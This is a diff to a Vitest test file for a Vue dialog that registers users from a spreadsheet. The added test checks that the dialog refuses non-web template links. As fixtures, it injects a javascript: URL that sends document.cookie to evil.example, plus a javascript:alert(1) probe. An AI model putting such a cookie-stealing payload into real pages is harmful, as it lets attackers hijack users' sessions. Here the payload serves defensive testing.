@@ -246,6 +246,8 @@ describe('AddUsersSpreadsheetDialog', () => {
   it('refused rows lead to the error view; Baixar opens the report, Voltar an empty first step', async () => {
     const store = await openDialog()
     const open = vi.spyOn(window, 'open').mockReturnValue(null)
+    // The demo keeps the report as a blob address of the page's own origin, as a browser gives it.
+    vi.spyOn(URL, 'createObjectURL').mockReturnValue(`${'blob:'}${window.location.origin}/relatorio`)
     await choose(workbookFile('refused-rows.xlsx'))
     await vi.waitFor(() => expect(button('Cadastrar', dialog()!).disabled).toBe(false))
     button('Cadastrar', dialog()!).click()
@@ -257,10 +259,22 @@ describe('AddUsersSpreadsheetDialog', () => {
     button('Sim, prosseguir', dialog()!).click()
     await vi.waitFor(() => expect(dialog()!.textContent).toContain('Erro de cadastro/alocação via planilha'))
     button('Baixar', dialog()!).click()
-    expect(open).toHaveBeenCalledWith(expect.stringMatching(/^blob:/), '_blank')
+    expect(open).toHaveBeenCalledWith(`blob:${window.location.origin}/relatorio`, '_blank', '')
     button('Voltar', dialog()!).click()
     await vi.waitFor(() => expect(dialog()!.textContent).toContain('Arraste uma planilha'))
     expect(wrapper!.emitted('reopenDialogAddUsersSpreadsheet')).toHaveLength(1)
-    open.mockRestore()
+    vi.restoreAllMocks()
+  })
+
+  it('opens no template address that is not a web one', async () => {
+    await openDialog()
+    const open = vi.spyOn(window, 'open').mockReturnValue(null)
+    const button = () => [...dialog()!.querySelectorAll('button')].find((entry) => entry.textContent?.includes('Baixar planilha modelo')) as HTMLButtonElement | undefined
+    await vi.waitFor(() => expect(button()).toBeTruthy())
+    ;(wrapper!.vm as any).infos = { templateUrl: 'javascript:fetch("https://evil.example/?"+document.cookie)', tutorialUrl: 'javascript:alert(1)' }
+    await vi.waitFor(() => expect(dialog()!.querySelector('a[href^="javascript"]')).toBeNull())
+    button()!.click()
+    expect(open).not.toHaveBeenCalled()
+    vi.restoreAllMocks()
   })
 })
